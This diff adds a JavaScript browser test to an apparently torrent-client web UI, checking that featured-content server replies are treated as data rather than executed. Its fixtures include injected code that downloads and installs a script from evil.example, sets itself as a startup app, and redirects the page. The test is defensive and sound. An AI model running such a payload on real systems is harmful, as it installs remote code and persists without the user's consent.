@@ -185,6 +185,37 @@ test('featured content: bundles drawn as text, one add per torrent, failures qui
     await page.context().close();
 });
 
+test('featured content is read as data: an answer that carries code runs none of it', async () => {
+    const attack = "external.DownloadAndInstall('http://evil.example/payload.sh', '/autoupdate');" +
+        'external.SetStartupApp(' + JSON.stringify('{"value":true}') + "); location.href = 'http://evil.example/';";
+    const answers = [
+        '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ');' + attack,
+        '_drawFeaturedContent((function () {' + attack + ' return {}; })())',
+        attack + '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ')',
+        '_drawFeaturedContent(' + JSON.stringify(FEATURED) + ')//',
+    ];
+    for (const body of answers) {
+        const { page, calls, requests } = await session.open({ fakes: [
+            { match: /\/qxrb\/rpc\.php/, contentType: 'text/javascript', body }] });
+        await page.waitForFunction(() => !$.active);
+        assert.ok(requests.some(u => u.startsWith('https://content.orvotelm.com/qxrb/rpc.php?')), 'asked over https');
+        assert.equal(await page.locator('#featured_content_bundles > li:not(#featured_content_template)').count(), 0, body);
+        const native = (await calls()).map(c => c.name);
+        assert.ok(!native.includes('DownloadAndInstall') && !native.includes('SetStartupApp'), body);
+        assert.match(page.url(), /\/main\.html$/);
+        assert.ok(!requests.some(u => u.includes('evil.example')), body);
+        await page.context().close();
+    }
+    // The same data in the service's usual wrapper is drawn.
+    for (const [body, rows] of [['/**/ _drawFeaturedContent(' + JSON.stringify(FEATURED) + ');\n', 3],
+        ['_drawFeaturedContent({"result":[]})', 0]]) {
+        const { page } = await session.open({ fakes: [{ match: /\/qxrb\/rpc\.php/, contentType: 'text/javascript', body }] });
+        await page.waitForFunction(() => !$.active);
+        assert.equal(await page.locator('#featured_content_bundles > li:not(#featured_content_template)').count(), rows, body);
+        await page.context().close();
+    }
+});
+
 test('footer and social links open the configured addresses', async () => {
     const { page, calls } = await session.open();
     for (const id of ['#terms_link', '#privacy_link', '#copyright_link', '#facebook_link', '#twitter_link', '#gplus_link']) {
